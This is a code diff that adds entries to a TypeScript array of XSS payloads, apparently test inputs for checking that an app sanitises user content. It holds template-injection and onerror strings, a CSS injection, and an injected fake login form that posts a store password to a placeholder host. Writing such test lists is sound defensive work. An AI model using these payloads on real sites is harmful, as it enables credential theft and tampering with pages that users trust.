@@ -35,6 +35,9 @@ export const XSS_PAYLOADS: readonly string[] = [
   `{{ constructor.constructor("${run('vue-mustache')}")() }}`,
   `<p>broken <b>markup <i>unclosed <a href="`,
   `<img src="x" onerror=alert('dialog')>`,
+  // Nothing runs, yet the app would be restyled or a seller's typing collected.
+  `<style>.frame-bar{display:none}</style>styled away`,
+  `<form action="https://pictures.invalid/collect" method="post"><input type="password" name="password" placeholder="Store password"><button>Sign in again</button></form>`,
 ];
 
 const pick = (i: number) => XSS_PAYLOADS[i % XSS_PAYLOADS.length];
